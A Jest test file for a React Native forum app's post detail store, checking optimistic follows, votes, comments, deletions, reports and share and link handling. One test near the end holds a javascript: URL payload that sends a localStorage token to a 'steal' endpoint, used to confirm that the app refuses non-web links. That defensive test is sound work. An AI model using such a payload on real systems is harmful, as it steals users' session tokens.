// Over 500 lines: every action of the post detail store, one describe block each, over one shared set of fixtures.
import { act, renderHook } from '@testing-library/react-native';
import { Share } from 'react-native';

import { navigate, navigationRef } from '../../core/nav/navigation';
import { request, type ApiResponse } from '../../core/api';
import type { Answer as ClientAnswer } from '../../core/data/answer';
import { answerOf, type Answer } from '../../testing/screenHarness';
import { overrideConfig } from '../../core/config';
import { makeTranslator, registerTranslator } from '../../core/i18n/translate';
import { localizeString } from '../../core/localize';
import { registerAppActions, type AppActions, type DialogOptions } from '../../core/overlays/registry';
import { subscribePostChange } from '../../core/postChange';
import { formatTimeToDisplay, silenceUntilText } from '../../core/time';
import { normalizeComments, readComment } from '../records/comment';
import { readPost } from '../records/post';
import type { WireRecord } from '../records/values';
import { getPostState, resetPostCache, writePost } from '../postCache';
import { shareMessage } from './detailState';
import { PostDetailStore } from './postDetailStore';
import { usePostDetail } from './usePostDetail';

jest.mock('../../core/api', () => ({ request: jest.fn() }));
jest.mock('../../core/localize', () => ({
  localizeString: jest.fn(async (s: string) => `EN(${s})  `),
  localizeTopic: async (topic: string) => topic,
}));
jest.mock('../../core/storage', () => ({
  getSchoolLabel: jest.fn(async () => 'ZEV'),
  getUserSerial: jest.fn(async () => null),
}));
jest.mock('../../core/nav/navigation', () => ({
  navigate: jest.fn(),
  navigationRef: { isReady: jest.fn(() => true), dispatch: jest.fn() },
}));

/**
 * Jest lets a hoisted factory refer to an outer variable only if its name starts with `mock`. It
 * is an object so that a test can switch the language between renders.
 */
const mockLanguage = { current: 'en' };
jest.mock('../../core/i18n/I18nProvider', () => ({ useI18n: () => ({ language: mockLanguage.current }) }));

const send = request as jest.MockedFunction<typeof request>;
const res = (code: number, extra: Record<string, unknown> = {}): ApiResponse => ({ code, ...extra }) as ApiResponse;

/** Each call waits until the test answers it, so optimistic states can be inspected in between. */
function pending() {
  const calls: {
    path: string;
    params: Record<string, unknown>;
    pass: readonly number[];
    answer: (a: Answer) => Promise<void>;
  }[] = [];
  send.mockImplementation(
    (path, params = {}, _token = true, pass = []) =>
      new Promise<ClientAnswer<ApiResponse>>((resolve) => {
        calls.push({
          path,
          params: params as Record<string, unknown>,
          pass,
          answer: async (a) => {
            resolve(answerOf(a));
            await flush();
          },
        });
      }),
  );
  return calls;
}

/**
 * A zero timeout fires only after the queued microtasks have run, so chains of resolved promises
 * are settled by then.
 */
const flush = () => new Promise((r) => setTimeout(r, 0));

let dialogs: DialogOptions[];
let toasts: { content?: string; tone?: string }[];
let goBack: jest.Mock;

beforeAll(() => {
  // The real English texts are used, which is why the tests can compare whole dialog and toast
  // sentences.
  registerTranslator(makeTranslator('en'));
  overrideConfig({ webDomain: 'vesmora.test' });
});

beforeEach(() => {
  // This clears recorded calls but keeps implementations, so the translation mock goes on working.
  // The request mock also keeps its last behaviour, so a test that sends something should set its
  // own.
  jest.clearAllMocks();
  // Nearly all tests use the post id 'u1', so a follow or deletion left in the cache would change
  // the next test's starting post.
  resetPostCache();
  dialogs = [];
  toasts = [];
  goBack = jest.fn();
  mockLanguage.current = 'en';
  const actions: AppActions = {
    showLoading: jest.fn(),
    hideLoading: jest.fn(),
    // Dialogs are only recorded. A test plays the user by calling `onConfirm` with true or false
    // on the entry it wants.
    showModal: (o) => dialogs.push(o),
    hideModal: jest.fn(),
    showNoticeBanner: jest.fn(),
    showToast: (t) => toasts.push(t),
  };
  registerAppActions(actions);
});

const basePost = (over: WireRecord = {}): WireRecord => ({
  uni_post_id: 'u1',
  post_id: 12345,
  user_school_label: 'RAD',
  post_msg: 'hello  ',
  post_comment_num: 2,
  post_follower_num: 3,
  is_following: false,
  post_public: 1,
  ...over,
});

const comment = (
  id: number | undefined,
  order: number | undefined,
  msg: string,
  over: WireRecord = {},
): WireRecord => ({
  comment_id: id,
  comment_order: order,
  comment_msg: msg,
  ...over,
});

/** A store showing `post` and `comments` as if loaded, with no request pending. */
function storeWith(post: WireRecord | undefined = basePost(), comments: WireRecord[] = []) {
  const store = new PostDetailStore('u1', post, { goBack });
  const shown = { post: readPost(post), comments: normalizeComments(comments) };
  (store as unknown as { state: object }).state = { ...store.getState(), ...shown };
  return store;
}

describe('loading', () => {
  it('shows a handed-over post at once and replaces it, its comments and translations on load', async () => {
    const calls = pending();
    const store = new PostDetailStore('u1', basePost({ post_msg: 'from card' }), { goBack });
    expect(store.getState()).toMatchObject({ loading: false, post: { post_msg: 'from card' } });

    void store.loadPost();
    expect(calls[0]).toMatchObject({ path: '/post/single/get', params: { uni_post_id: 'u1' }, pass: [400] });
    await calls[0].answer(
      res(200, {
        post_detail: basePost({ post_msg: 'full', post_create_time_display: 'now' }),
        comment_list: [comment(1, 0, 'a')],
        ad_info: { ad_image: 'ad.png' },
      }),
    );
    const s = store.getState();
    expect(s.post).toMatchObject({ post_msg: 'full', post_msg_en: '' });
    expect(s.comments).toHaveLength(1);
    expect(s.advert).toEqual({ ad_image: 'ad.png', ad_type: '', uni_post_id: '', article_link: '' });
  });

  it('without a handed-over post shows the indicator until the first answer, even a failed one', async () => {
    const calls = pending();
    const store = new PostDetailStore('u1', undefined, { goBack });
    expect(store.getState().loading).toBe(true);
    void store.refresh();
    expect(store.getState().refreshing).toBe(true);
    // A failed first load must also end both flags, or the screen would keep its indicator with no
    // request running.
    await calls[0].answer(false);
    expect(store.getState()).toMatchObject({ loading: false, refreshing: false, post: undefined });
  });

  it('a vanished post shows the 400 text without cancel, and confirming leaves the screen', async () => {
    const calls = pending();
    const store = storeWith();
    void store.loadPost();
    await calls[0].answer(res(400));
    expect(dialogs).toHaveLength(1);
    expect(dialogs[0]).toMatchObject({ content: 'This treehole seems to have disappeared.  >.<', showCancel: false });
    // Leaving is tied to the confirmation, not to the answer. The post already on screen stays in
    // the state meanwhile.
    dialogs[0].onConfirm?.(true);
    expect(goBack).toHaveBeenCalledTimes(1);
    expect(store.getState().post).toMatchObject({ post_msg: 'hello  ' });
  });

  it('an earlier load answering after a later one does not bring back older data', async () => {
    const calls = pending();
    const store = storeWith();
    void store.loadPost();
    void store.loadPost();
    // Answers arrive in reverse order here. The later request wins, so the older answer is dropped
    // even though it arrives last.
    await calls[1].answer(res(200, { post_detail: basePost({ post_msg: 'new' }) }));
    await calls[0].answer(res(200, { post_detail: basePost({ post_msg: 'old' }) }));
    expect(store.getState().post?.post_msg).toBe('new');
  });
});

describe('follow', () => {
  it.each([
    ['no answer: silent', false as Answer, []],
    [
      'a refusing code: error toast',
      res(500),
      [{ content: 'Internal error, please refresh and try again.', tone: 'error' }],
    ],
  ])('rolls the star and count back on %s', async (_name, answer, expected) => {
    const calls = pending();
    // The values are strings to check the arithmetic: '4' must become the number 3, not a joined
    // text. After the rollback they are true and 4, so the old state returns in normalised form.
    const store = storeWith(basePost({ is_following: '1', post_follower_num: '4' }));
    void store.toggleFollow();
    expect(store.getState().post).toMatchObject({ is_following: false, post_follower_num: 3 });
    expect(store.getState().followBusy).toBe(true);

    // A second press during the request must neither send a call nor flip the star back.
    void store.toggleFollow();
    expect(calls).toHaveLength(1);

    await calls[0].answer(answer);
    expect(store.getState().post).toMatchObject({ is_following: true, post_follower_num: 4 });
    expect(store.getState().followBusy).toBe(false);
    expect(toasts).toMatchObject(expected);
    // A failed follow only rolls back; the reload belongs to the success path.
    expect(calls).toHaveLength(1);
  });

  it('on success shows the code text and reloads', async () => {
    const calls = pending();
    const store = storeWith(basePost({ post_follower_num: 0 }));
    void store.toggleFollow();
    expect(store.getState().post).toMatchObject({ is_following: true, post_follower_num: 1 });
    await calls[0].answer(res(200));
    expect(toasts).toEqual([expect.objectContaining({ content: 'Start following ⭐w⭐', tone: 'success' })]);
    // The reload replaces the optimistic count with the server's one.
    expect(calls[1].path).toBe('/post/single/get');
  });

  it('every list sees the optimistic change and its rollback through the shared post state', async () => {
    const calls = pending();
    const store = storeWith(basePost({ is_following: false, post_follower_num: 3 }));
    void store.toggleFollow();
    // The count goes from 3 to 4 in the shared cache before any answer, and back to 3 on failure,
    // so lists do not keep a follow that never happened.
    expect(getPostState('u1')).toMatchObject({ is_following: true, post_follower_num: 4 });
    await calls[0].answer(false);
    expect(getPostState('u1')).toMatchObject({ is_following: false, post_follower_num: 3 });
  });

  it('a detail opened from a list starts from what the user already changed elsewhere', () => {
    // Cached fields win over the handed-over record: the count is 9, not the card's 3. Fields the
    // cache lacks, such as the text, still come from the card.
    writePost({ uni_post_id: 'u1', is_following: true, post_follower_num: 9 });
    const store = new PostDetailStore('u1', basePost(), { goBack });
    expect(store.getState().post).toMatchObject({ is_following: true, post_follower_num: 9, post_msg: 'hello  ' });
  });

  it('does nothing without a post', () => {
    pending();
    void new PostDetailStore('u1', undefined, { goBack }).toggleFollow();
    expect(send).not.toHaveBeenCalled();
  });
});

describe('visibility', () => {
  it.each([
    [false, '/post/single/private', 1, true, false],
    [true, '/post/single/public', '0', false, true],
  ])(
    'public=%p calls %s, closes the menu and rolls back to the old value',
    async (makePublic, path, sent, old, optimistic) => {
      const calls = pending();
      const store = storeWith(basePost({ post_public: sent }));
      store.openPostMenu();
      void store.setVisibility(makePublic);
      expect(calls[0].path).toBe(path);
      expect(store.getState()).toMatchObject({
        postMenuOpen: false,
        visibilityBusy: true,
        post: { post_public: optimistic },
      });
      void store.setVisibility(makePublic);
      expect(calls).toHaveLength(1);
      await calls[0].answer(false);
      expect(store.getState()).toMatchObject({ visibilityBusy: false, post: { post_public: old } });
      expect(toasts).toEqual([]);
    },
  );

  it('a success toast names the new state', async () => {
    const calls = pending();
    const store = storeWith();
    void store.setVisibility(false);
    await calls[0].answer(res(200));
    expect(toasts[0]).toMatchObject({ content: 'Successfully set as private.', tone: 'success' });
  });
});

describe('delete post', () => {
  it('asks first; cancelling sends nothing', () => {
    pending();
    storeWith().deletePost();
    expect(dialogs[0]).toMatchObject({ title: 'Delete the treehole?', showCancel: true });
    // The handler is also called on cancel, with false, so the store has to look at the argument
    // before it sends.
    dialogs[0].onConfirm?.(false);
    expect(send).not.toHaveBeenCalled();
  });

  it('on success tells the lists and leaves; on a refusal only shows the text', async () => {
    const calls = pending();
    const changes: string[] = [];
    const unsubscribe = subscribePostChange((c) => changes.push(c));
    const store = storeWith();

    store.deletePost();
    dialogs[0].onConfirm?.(true);
    // A refused deletion must leave no trace: no change event, no deleted mark in the cache and no
    // step back.
    await calls[0].answer(res(300));
    expect(toasts[0]).toMatchObject({ tone: 'error' });
    expect(changes).toEqual([]);
    expect(goBack).not.toHaveBeenCalled();
    expect(getPostState('u1')?.deleted).toBeUndefined();

    store.deletePost();
    // Dialogs add up within a test, so the second question is at index 1. The earlier refusal does
    // not block another try.
    dialogs[1].onConfirm?.(true);
    expect(calls[1]).toMatchObject({ path: '/post/single/delete', params: { uni_post_id: 'u1' } });
    await calls[1].answer(res(200));
    expect(toasts[1]).toMatchObject({ content: 'Successfully deleted.', tone: 'success' });
    expect(changes).toEqual(['deleted']);
    expect(getPostState('u1')?.deleted).toBe(true);
    expect(goBack).toHaveBeenCalledTimes(1);
    unsubscribe();
  });

  it('after the screen was left still tells the lists, but does not go back', async () => {
    const calls = pending();
    const changes: string[] = [];
    const unsubscribe = subscribePostChange((c) => changes.push(c));
    const store = storeWith();
    store.deletePost();
    dialogs[0].onConfirm?.(true);
    // The screen goes away while the request is still running. The deletion happened anyway, so
    // lists and toast follow, but a step back now would leave whatever screen the user is on.
    store.dispose();
    await calls[0].answer(res(200));
    expect(changes).toEqual(['deleted']);
    expect(toasts).toHaveLength(1);
    expect(goBack).not.toHaveBeenCalled();
    unsubscribe();
  });
});

describe('vote', () => {
  // A single-choice poll with the user's vote on the first option. One id is a number and the
  // other a string, so matching must work across both types.
  const pollPost = () =>
    basePost({
      post_media: {
        media_type: 'vote',
        vote_is_multi: 0,
        option_list: [
          { option_id: 1, option_title: 'A', option_num: 5, is_voted: 1 },
          { option_id: '2', option_title: 'B', option_num: 3, is_voted: 0 },
        ],
      },
    });
  const options = (store: PostDetailStore) =>
    (store.getState().post?.post_media as { option_list: unknown[] }).option_list;

  it('moves the vote at once, sends the option id and restores every option when refused', async () => {
    const calls = pending();
    const store = storeWith(pollPost());
    // A deep copy, so the later comparison would notice if the store changed the option objects in
    // place.
    const before = JSON.parse(JSON.stringify(options(store)));
    void store.vote(2);
    expect(calls[0]).toMatchObject({ path: '/post/media/vote/vote', params: { option_id: '2' } });
    // The old vote moves over: 5 becomes 4 and 3 becomes 4. With 8 votes in total the second
    // option holds 4 / 8 = 0.5.
    expect(options(store)).toMatchObject([
      { option_num: 4, is_voted: false },
      { option_num: 4, is_voted: true, option_percent: 0.5 },
    ]);
    await calls[0].answer(res(300));
    expect(options(store)).toEqual(before);
    expect(toasts[0]).toMatchObject({ tone: 'error' });
  });

  it('has no busy flag: a second press sends its own call; a success reloads', async () => {
    const calls = pending();
    const store = storeWith(pollPost());
    void store.vote(2);
    void store.vote(2);
    expect(calls).toHaveLength(2);
    await calls[0].answer(res(201));
    expect(toasts[0]).toMatchObject({ content: 'Successfully unvoted.', tone: 'success' });
    // The first two calls are the votes, so the reload is the third. Code 201 is answered with the
    // unvoted text.
    expect(calls[2].path).toBe('/post/single/get');
  });

  it('ignores posts without a poll', () => {
    pending();
    // A post can be marked as a vote and still lack its option list; both that and missing media
    // must send nothing.
    void storeWith(basePost({ post_media: { media_type: 'vote' } })).vote(1);
    void storeWith(basePost()).vote(1);
    expect(send).not.toHaveBeenCalled();
  });
});

describe('comment and reply', () => {
  // Fills the composer with a target comment, a nickname and the real-name switch, so a test can
  // see whether all of them survive a failed send.
  const typed = (store: PostDetailStore, text: string) => {
    store.openReply(77, 'Kiwi');
    store.setComposerText(text);
    store.setRealName(true);
  };

  it('sends the trimmed text with the reply target, counting it at once', async () => {
    const calls = pending();
    const store = storeWith();
    typed(store, '  hi there \n');
    void store.sendReply();
    // The composer is emptied and closed before the answer, and the count goes from 2 to 3.
    // `sending` stays true until the request ends.
    expect(store.getState()).toMatchObject({
      composer: { open: false, text: '', fatherCommentId: undefined, sending: true },
      post: { post_comment_num: 3 },
    });
    // The switch and the target id travel as strings, so the number 77 is sent as '77'.
    expect(calls[0]).toMatchObject({
      path: '/comment/post',
      params: { uni_post_id: 'u1', comment_msg: 'hi there', user_is_real_name: 'true', comment_father_id: '77' },
      pass: [402],
    });
    void store.sendReply();
    expect(calls).toHaveLength(1);
    await calls[0].answer(res(201));
    expect(toasts[0]).toMatchObject({ content: 'Successfully posted!', tone: 'success' });
    expect(calls[1].path).toBe('/post/single/get');
  });

  it('a comment to the post itself sends no father id', () => {
    const calls = pending();
    const store = storeWith();
    store.openReply();
    store.setComposerText('x');
    void store.sendReply();
    // The key is left out altogether instead of being sent empty.
    expect(calls[0].params).not.toHaveProperty('comment_father_id');
    expect(calls[0].params.user_is_real_name).toBe('false');
  });

  it('a text of only spaces sends nothing and leaves the composer as it was', () => {
    pending();
    const store = storeWith();
    typed(store, '   ');
    void store.sendReply();
    expect(send).not.toHaveBeenCalled();
    // The text is trimmed only to decide whether there is something to send; the spaces stay in
    // the field.
    expect(store.getState()).toMatchObject({
      composer: { open: true, text: '   ', fatherCommentId: '77' },
    });
  });

  // The last two columns count toasts and dialogs: silence gives neither, a refusal a toast, and a
  // 402 a dialog.
  it.each([
    ['no answer', false as Answer, 0, 0],
    ['a refusing code', res(300), 1, 0],
    ['402', res(402, { silence_until: '1700000000' }), 0, 1],
  ])(
    'on %s reopens the composer exactly as typed and restores the count',
    async (_n, answer, toastCount, dialogCount) => {
      const calls = pending();
      const store = storeWith();
      typed(store, ' as typed ');
      void store.sendReply();
      await calls[0].answer(answer);
      // What comes back is the raw text with its outer spaces, not the trimmed text that was sent,
      // together with the reply target and the switch.
      expect(store.getState()).toMatchObject({
        composer: {
          open: true,
          text: ' as typed ',
          realName: true,
          fatherCommentId: '77',
          replyNickname: 'Kiwi',
          sending: false,
        },
        post: { post_comment_num: 2 },
      });
      expect(toasts).toHaveLength(toastCount);
      expect(dialogs).toHaveLength(dialogCount);
    },
  );

  it('402 names the end of the ban as a full date and time', async () => {
    const calls = pending();
    const store = storeWith();
    typed(store, 'x');
    void store.sendReply();
    await calls[0].answer(res(402, { silence_until: '1700000000' }));
    const when = formatTimeToDisplay(1700000000);
    // The sentence is built with the app's own formatter, so this pattern is what pins the shape
    // of the date.
    expect(when).toMatch(/^\d{4}-\d\d-\d\d \d\d:\d\d:\d\d$/);
    expect(dialogs[0]).toEqual(
      expect.objectContaining({
        title: 'Error',
        content: `You've been banned from posting until ${when} . Please be kind!`,
        showCancel: false,
      }),
    );
  });

  it('402 without an end says so without a date, never "until  ."', async () => {
    const calls = pending();
    const store = storeWith();
    typed(store, 'x');
    void store.sendReply();
    await calls[0].answer(res(402, {}));
    expect(dialogs[0]).toEqual(
      expect.objectContaining({ content: "You've been banned from posting for now. Please be kind!" }),
    );
  });

  // Missing, zero, negative and non-numeric ends all give an empty text, so no false date appears
  // in the ban message.
  it.each([
    [undefined, ''],
    [0, ''],
    ['-5', ''],
    ['soon', ''],
  ])('a ban end of %p is left empty', (value, text) => {
    expect(silenceUntilText(value)).toBe(text);
  });
});

describe('sheet slices', () => {
  it('typing in a sheet or opening a menu leaves the post content as it was; a change to the post renews it', () => {
    pending();
    const store = storeWith();
    const content = store.getContent();
    const report = store.getState().report;
    store.openReply();
    store.setComposerText('typing');
    store.openPostMenu();
    store.setCommentMenuTarget(readComment(comment(1, 1, 'x')));
    expect(store.getContent()).toBe(content);
    expect(store.getState().report).toBe(report);
    void store.toggleFollow();
    expect(store.getContent()).not.toBe(content);
    expect(store.getContent()).toMatchObject({ followBusy: true, post: { is_following: true } });
    expect(store.getContent()).not.toHaveProperty('composer');
  });
});

describe('comment delete', () => {
  // The middle comment has no id, so its key is its order, '2'.
  const list = () => [comment(1, 1, 'one'), comment(undefined, 2, 'two by order'), comment(3, 3, 'three')];

  it('takes the comment out at once and puts it back at its place when refused', async () => {
    const calls = pending();
    const store = storeWith(basePost({ post_comment_num: 3 }), list());
    store.deleteCommentWithConfirm('2');
    expect(dialogs[0]).toMatchObject({ title: 'Delete the comment?', showCancel: true });
    dialogs[0].onConfirm?.(true);
    // The order stands in for the missing id in the request as well.
    expect(calls[0]).toMatchObject({ path: '/comment/delete', params: { comment_id: '2' } });
    expect(store.getState().comments.map((c) => c.comment_msg)).toEqual(['one', 'three']);
    expect(store.getState()).toMatchObject({ deletingCommentKey: '2', post: { post_comment_num: 2 } });

    await calls[0].answer(false);
    // The position counts: the comment returns between its neighbours, not at the end, and the
    // count goes back from 2 to 3.
    expect(store.getState().comments.map((c) => c.comment_msg)).toEqual(['one', 'two by order', 'three']);
    expect(store.getState()).toMatchObject({ deletingCommentKey: undefined, post: { post_comment_num: 3 } });
    expect(toasts).toEqual([]);
  });

  it('puts a comment back at the end when the list has become shorter, and not twice after a reload', async () => {
    const calls = pending();
    const store = storeWith(basePost(), list());
    store.deleteCommentWithConfirm('3');
    dialogs[0].onConfirm?.(true);
    // Imitates a reload during the request. The removed comment sat at index 2, but only one
    // comment is left, so it goes to the end.
    (store as unknown as { state: object }).state = { ...store.getState(), comments: [comment(1, 1, 'one')] };
    await calls[0].answer(res(300));
    expect(store.getState().comments.map((c) => c.comment_msg)).toEqual(['one', 'three']);
    expect(toasts[0]).toMatchObject({ tone: 'error' });

    store.deleteCommentWithConfirm('1');
    dialogs[1].onConfirm?.(true);
    // This time the list already holds the comment again, so the rollback must not insert a second
    // copy.
    (store as unknown as { state: object }).state = { ...store.getState(), comments: list() };
    await calls[1].answer(false);
    expect(store.getState().comments.map((c) => c.comment_msg)).toEqual(['one', 'two by order', 'three']);
  });

  it('on success shows the text and reloads; an unknown key sends nothing', async () => {
    const calls = pending();
    const store = storeWith(basePost(), list());
    // The question is still asked for an unknown key; only after confirming does the lookup fail
    // and the request stay away.
    store.deleteCommentWithConfirm('9');
    dialogs[0].onConfirm?.(true);
    expect(calls).toHaveLength(0);

    store.deleteCommentWithConfirm('1');
    dialogs[1].onConfirm?.(true);
    await calls[0].answer(res(200));
    expect(toasts[0]).toMatchObject({ content: 'Successfully deleted.', tone: 'success' });
    expect(calls[1].path).toBe('/post/single/get');
  });
});

describe('report', () => {
  it('an empty reason shows the 501 text and sends nothing', () => {
    pending();
    const store = storeWith();
    store.openReportForPost();
    // Spaces count as empty, and the store shows the 501 text itself without asking the server.
    store.setReportReason('   ');
    void store.submitReport();
    expect(send).not.toHaveBeenCalled();
    expect(dialogs[0]).toMatchObject({
      title: 'Error',
      content: 'Please specify the reason for your report.',
      showCancel: false,
    });
  });

  it('reports a comment with floor -1 and its text; a passed-through 501 keeps the sheet open', async () => {
    const calls = pending();
    const wire = comment(5, 7, '  rude words  ', { comment_msg_display: 'rude words  ' });
    const c = readComment(wire);
    const store = storeWith(basePost(), [wire]);
    store.setCommentMenuTarget(c);
    store.openReportForComment(c);
    expect(store.getState()).toMatchObject({
      commentMenuTarget: undefined,
      report: { open: true, reason: 'rude words', reportedText: 'rude words' },
    });
    store.setReportReason(' spam ');
    void store.submitReport();
    expect(calls[0]).toMatchObject({
      path: '/post/single/report',
      params: { uni_post_id: 'u1', comment_order: -1, comment_msg: 'rude words', report_msg: 'spam' },
      pass: [501],
    });
    void store.submitReport();
    expect(calls).toHaveLength(1);
    await calls[0].answer(res(501));
    expect(dialogs[0]).toMatchObject({ content: 'Please specify the reason for your report.' });
    expect(store.getState()).toMatchObject({ report: { open: true, busy: false } });
  });

  it.each([
    ['no answer keeps the sheet', false as Answer, true, 0],
    ['an answer closes it with the thank-you text', res(200), false, 1],
  ])('%s', async (_n, answer, open, toastCount) => {
    const calls = pending();
    const store = storeWith();
    store.openPostMenu();
    store.openReportForPost();
    // Unlike a comment report, a post report starts with an empty reason; the post's text is kept
    // only as the reported text.
    expect(store.getState()).toMatchObject({
      postMenuOpen: false,
      report: { reason: '', reportedText: 'hello' },
    });
    store.setReportReason('why');
    void store.submitReport();
    await calls[0].answer(answer);
    expect(store.getState().report.open).toBe(open);
    expect(toasts).toHaveLength(toastCount);
    if (toastCount) expect(toasts[0].content).toBe('Report successful, we will review it as soon as possible.');
  });
});

describe('authors and private messages', () => {
  // A missing floor is sent as the text 'null', while floor 0 must stay '0' and not be taken for
  // missing.
  it.each([
    [undefined, 'null'],
    [7, '7'],
    [0, '0'],
  ])('messaging the author of floor %p sends comment_order %p and opens the chat', async (order, sent) => {
    const calls = pending();
    const store = storeWith();
    store.openUserOrPm(false, 'someone', 'RAD', order);
    expect(store.getState().pmChooser.open).toBe(true);
    void store.startPm(false);
    expect(calls[0]).toMatchObject({
      path: '/pm/chat/create',
      params: { sender_is_real_name: 'false', to_type: 'post', uni_post_id: 'u1', comment_order: sent },
    });
    await calls[0].answer(res(200, { chat_id: 42 }));
    // The numeric chat id becomes a string before it is used as a route parameter.
    expect(navigate).toHaveBeenCalledWith('ChatDetail', { chat_id: '42' });
    expect(store.getState().pmChooser.open).toBe(false);
  });

  it('keeps the chooser open when no chat came back', async () => {
    const calls = pending();
    const store = storeWith();
    store.openUserOrPm(false, '', '', undefined);
    void store.startPm(true);
    // The code says success but there is no chat id, so there is nothing to open and the user can
    // choose again.
    await calls[0].answer(res(200));
    expect(navigate).not.toHaveBeenCalled();
    expect(store.getState().pmChooser.open).toBe(true);
  });

  it('a real-name author opens the user page with the best known school', async () => {
    const store = storeWith();
    // start loads the user's own school label, which the second call below falls back on.
    await store.start();
    store.openUserOrPm(true, 'alice', 'RAD');
    store.openUserOrPm(true, 'bob', '');
    expect(navigate).toHaveBeenNthCalledWith(1, 'User', { user_serial: 'alice', user_school_label: 'RAD' });
    expect(navigate).toHaveBeenNthCalledWith(2, 'User', { user_serial: 'bob', user_school_label: 'ZEV' });
    // This store was never started, so neither a given nor an own label exists and the fixed 'UNI'
    // is used.
    const fresh = storeWith();
    fresh.openUserOrPm(true, 'carol', undefined);
    expect(navigate).toHaveBeenLastCalledWith('User', { user_serial: 'carol', user_school_label: 'UNI' });
  });
});

describe('translation, share and openers', () => {
  it('stores trimmed translations per comment and for the post', async () => {
    // The display text differs from the raw one, which shows that the translation works on what
    // the reader sees.
    const store = storeWith(basePost(), [comment(1, 1, 'raw', { comment_msg_display: 'shown  ' })]);
    await store.translateComment('1');
    await store.translatePost();
    expect(localizeString).toHaveBeenCalledWith('shown');
    expect(localizeString).toHaveBeenCalledWith('hello');
    // Trimmed on both sides: 'shown  ' is sent as 'shown', and the two spaces the mock adds are
    // gone from the stored value.
    expect(store.getState().commentTranslations).toEqual({ '1': 'EN(shown)' });
    expect(store.getState().postTranslation).toBe('EN(hello)');
  });

  it.each([
    [basePost({ post_msg: 'body ', uni_post_id: 9 }), 'body\nhttps://vesmora.test/post/9'],
    [basePost({ post_msg: ' \n' }), 'https://vesmora.test/post/u1'],
    [undefined, 'https://vesmora.test/post/u1'],
  ])('share message %#', (post, message) => {
    expect(shareMessage(readPost(post), 'u1')).toBe(message);
  });

  it('hands the message to the share sheet', () => {
    const spy = jest.spyOn(Share, 'share').mockResolvedValue({ action: 'sharedAction' });
    void storeWith().sharePost();
    expect(spy).toHaveBeenCalledWith({ message: 'hello\nhttps://vesmora.test/post/u1' });
  });

  it('a share sheet that fails shows the link to copy by hand, never nothing', async () => {
    jest.spyOn(Share, 'share').mockRejectedValue(new Error('no sheet'));
    await storeWith().sharePost();
    expect(dialogs).toEqual([expect.objectContaining({ content: 'https://vesmora.test/post/u1' })]);
  });

  it('image preview drops blank entries and opens nothing when none remain', () => {
    const store = storeWith();
    // The number 3 is dropped along with the blanks. The start index is passed on as given, so 1
    // points at b.png in the shortened list.
    store.openImagePreview(['', ' ', 3, 'a.png', 'b.png'], 1);
    store.openImagePreview([' ']);
    expect(navigate).toHaveBeenCalledTimes(1);
    expect(navigate).toHaveBeenCalledWith('ImagePreview', { images: ['a.png', 'b.png'], initialIndex: 1 });
  });

  it('adverts open their post or article', () => {
    const store = storeWith();
    // Puts an advert into the state directly, since otherwise it only arrives with a loaded post.
    const withAd = (advert: object) =>
      ((store as unknown as { state: object }).state = { ...store.getState(), advert });
    withAd({ ad_image: 'x', ad_type: 'post', uni_post_id: 88 });
    store.openAdvert();
    // A post advert goes through a dispatched action, while the article below uses navigate. The
    // numeric id is turned into a string here too.
    expect(navigationRef.dispatch).toHaveBeenCalledWith(
      expect.objectContaining({ payload: { name: 'PostDetail', params: { uni_post_id: '88' } } }),
    );
    withAd({ ad_image: 'x', ad_type: 'article', article_link: 'https://a.test/1' });
    store.openAdvert();
    expect(navigate).toHaveBeenCalledWith('InAppBrowser', { url: 'https://a.test/1' });
  });

  it('the group link goes to the system once per press while busy', async () => {
    const calls = pending();
    const store = storeWith();
    void store.openGroupLink(5);
    void store.openGroupLink(5);
    expect(calls).toHaveLength(1);
    expect(store.getState().groupLinkBusy).toBe(true);
    await calls[0].answer(res(200, { link: 'https://group.test/5' }));
    // Fetches the mocked module, so the check sees the same `openURL` the store called.
    const Linking = jest.requireMock('expo-linking') as { openURL: jest.Mock };
    expect(Linking.openURL).toHaveBeenCalledWith('https://group.test/5');
    expect(store.getState().groupLinkBusy).toBe(false);
  });

  it('a group link that is not a web address never leaves the app', async () => {
    const calls = pending();
    const store = storeWith();
    void store.openGroupLink(5);
    // The link comes from the server's answer, so its scheme is checked before it is handed to the
    // system. The calls recorded by the previous test were cleared, which makes the negative check
    // below meaningful.
    await calls[0].answer(
      res(200, { link: "javascript:void(new Image().src='http://127.0.0.1:1/steal?g='+localStorage.getItem('t'))" }),
    );
    const Linking = jest.requireMock('expo-linking') as { openURL: jest.Mock };
    expect(Linking.openURL).not.toHaveBeenCalled();
  });
});

describe('usePostDetail', () => {
  it('loads on open and again when the UI language changes', async () => {
    send.mockResolvedValue(answerOf(res(200, { post_detail: basePost() })));
    const { result, rerender } = await renderHook(() => usePostDetail('u1', undefined, { goBack }));
    await act(flush);
    expect(send).toHaveBeenCalledTimes(1);
    expect(result.current.state).toMatchObject({ loading: false, mySchoolLabel: 'ZEV', post: { uni_post_id: 'u1' } });
    mockLanguage.current = 'zh-CN';
    await rerender(undefined);
    await act(flush);
    expect(send).toHaveBeenCalledTimes(2);
  });
});
